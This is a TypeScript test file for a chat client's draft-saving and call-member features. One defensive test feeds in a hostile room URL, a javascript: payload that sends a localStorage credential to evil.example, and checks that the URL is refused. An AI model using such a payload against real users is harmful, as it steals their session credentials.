import type { ChatService } from '@dev/servers/apps/chat';
import { settingsOf } from '@dev/servers/apps/chatSeed';
import type { DemoUser } from '@dev/servers/seed';
import { buildChatItem } from '@test/builders/chat';
import { eventually, startApiSession } from '@test/support/apiSession';
import { withDevServers } from '@test/support/devServers';
import { recordFlashMessages } from '@test/support/flashMessages';
import { externalUrlFake } from '@test/platform/externalUrl';

import { useContactsStore } from '../../stores/useContactsStore';
import type { ChatMember } from '../../types';
import { callMember } from '../header/callOnDemand';
import { saveChatDraft } from './chatDraft';

const servers = withDevServers();
const flashes = recordFlashMessages();
const WITH_BRUNO = 1;

const chatService = () => servers.current.services['chat'] as ChatService;
const storedChat = () => chatService().state.chats.find((chat) => chat.id === WITH_BRUNO)!;

beforeEach(() => {
  chatService().reset();
  servers.current.clearRequests();
  startApiSession(servers.current);
});

describe('saving a draft', () => {
  const chatWith = (members: Partial<ChatMember>[]) =>
    buildChatItem(WITH_BRUNO, { users: members as ChatMember[] });

  test('the server and the chat list hold it; an empty text clears it', async () => {
    const user = servers.current.state.users[0]!;
    useContactsStore.setState({ chats: [buildChatItem(WITH_BRUNO, { draft_message: 'antes' })] });
    const chat = chatWith([{ id: user.id, uuid: user.uuid }]);
    expect(saveChatDraft(chat, user.uuid, 'Até logo')).toBe(true);
    expect(useContactsStore.getState().chats[0]?.draft_message).toBe('Até logo');
    await eventually(() => settingsOf(storedChat(), user.id).draftMessage === 'Até logo');

    saveChatDraft(chat, user.uuid, '');
    await eventually(() => settingsOf(storedChat(), user.id).draftMessage === '');
  });

  test('without a member record nothing is sent; a refused save loses the text silently', async () => {
    const user = servers.current.state.users[0]!;
    expect(saveChatDraft(chatWith([]), user.uuid, 'x')).toBe(false);
    servers.current.fail({ path: /\/message\/draft$/, status: 500 });
    saveChatDraft(chatWith([{ id: user.id, uuid: user.uuid }]), user.uuid, 'perdido');
    await eventually(() => servers.current.requests({ path: /\/message\/draft$/ }).length === 1);
    expect(flashes).toEqual([]);
  });
});

describe('calling the other member', () => {
  beforeEach(() => externalUrlFake.reset());

  test("the call is asked for the caller and the callee, then its room's address opens", async () => {
    const [ana, bruno] = servers.current.state.users as [DemoUser, DemoUser];
    await expect(callMember(ana.uuid, bruno.uuid)).resolves.toBe(true);
    const [asked] = servers.current.requests({ method: 'POST', path: /\/rooms\/calls$/ });
    expect(asked?.body).toMatchObject({ caller_uuid: ana.uuid, callee_uuids: [bruno.uuid] });
    expect(externalUrlFake.opened).toEqual([expect.stringMatching(/^https?:\/\//)]);
  });

  test("a hostile server's room address that is no web page opens nothing", async () => {
    const [ana, bruno] = servers.current.state.users as [DemoUser, DemoUser];
    const usage_url = 'javascript:fetch("https://evil.example/?p="+localStorage.passport)';
    servers.current.fail({ path: /\/rooms\/calls$/, status: 200, body: { room: { usage_url } } });
    await expect(callMember(ana.uuid, bruno.uuid)).resolves.toBe(false);
    expect(externalUrlFake.refused).toEqual([usage_url]);
    expect(externalUrlFake.opened).toEqual([]);
  });

  test('a refused call flashes and opens nothing', async () => {
    const [ana, bruno] = servers.current.state.users as [DemoUser, DemoUser];
    servers.current.fail({ path: /\/rooms\/calls$/, status: 500 });
    await expect(callMember(ana.uuid, bruno.uuid)).resolves.toBe(false);
    expect(externalUrlFake.opened).toEqual([]);
    expect(flashes).toHaveLength(1);
  });
});
